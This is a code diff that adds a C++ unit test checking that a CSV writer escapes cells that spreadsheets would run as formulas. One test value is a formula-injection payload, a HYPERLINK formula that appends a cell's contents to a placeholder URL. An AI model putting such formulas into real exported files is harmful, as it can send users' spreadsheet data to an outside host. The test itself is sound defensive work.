@@ -268,6 +268,54 @@ TEST(Morvik_Function_UnitTest, QuotesAreDoubledInTextsOfEveryLength) {
   }
 }
 
+// A spreadsheet runs a cell that starts with one of these as a formula; escaped, the text gets
+// a "'" inside its quotes. Long texts go another way through the writer than short ones.
+TEST(Morvik_Function_UnitTest, TextsThatSpreadsheetsRunAsFormulasAreEscapedOnRequest) {
+  const std::string longTail(40, 'x');
+  struct Case {
+    const char* name;
+    std::string text;
+    char quote;
+    std::string escaped, plain; // the field with and without escaping
+  };
+  const Case cases[] = {
+      {"equals sign", "=HYPERLINK(\"http://x?\"&A1,\"click\")", '"',
+       "\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\"", "\"=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\""},
+      {"plus", "+1", '"', "\"'+1\"", "\"+1\""},
+      {"minus", "-1", '"', "\"'-1\"", "\"-1\""},
+      {"at sign", "@SUM(A1)", '"', "\"'@SUM(A1)\"", "\"@SUM(A1)\""},
+      {"tab", "\tx", '"', "\"'\tx\"", "\"\tx\""},
+      {"carriage return", "\rx", '"', "\"'\rx\"", "\"\rx\""},
+      {"long text", "=" + longTail, '"', "\"'=" + longTail + "\"", "\"=" + longTail + "\""},
+      {"single quotes: the added quote is doubled like any other", "=1+1", '\'', "'''=1+1'", "'=1+1'"},
+      {"bare", "-1", 0, "'-1", "-1"},
+      {"bare long text", "@" + longTail, 0, "'@" + longTail, "@" + longTail},
+      {"the sign later in the text", "a=1", '"', "\"a=1\"", "\"a=1\""},
+      {"a blank first", " =1", '"', "\" =1\"", "\" =1\""},
+      {"a quote first", "'=1", '"', "\"'=1\"", "\"'=1\""},
+      {"a lead byte first", "\x81\x81", '"', "\"\x81\x81\"", "\"\x81\x81\""},
+      {"empty", "", '"', "\"\"", "\"\""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    for (const bool escape : {true, false}) {
+      SCOPED_TRACE(escape ? "escaped" : "as it is");
+      TCsvLine line;
+      AddCsvInt(line, -5, true);
+      AddCsvText(line, c.text, true, c.quote, escape);
+      {
+        TCsvFieldWriter fields(line, true, c.quote, escape);
+        fields.AddInt(-7);
+        fields.AddText(c.text);
+      }
+      const std::string& field = escape ? c.escaped : c.plain;
+      EXPECT_EQ("-5," + field + ",-7," + field, line.Bytes);
+      EXPECT_EQ(4, line.FieldCount);
+      EXPECT_EQ(field, CsvTextField(c.text, c.quote, escape));
+    }
+  }
+}
+
 TEST(Morvik_Function_UnitTest, TwelveEmptyFieldsHaveElevenSeparators) {
   for (const bool comma : {true, false}) {
     SCOPED_TRACE(comma ? "comma" : "tab");
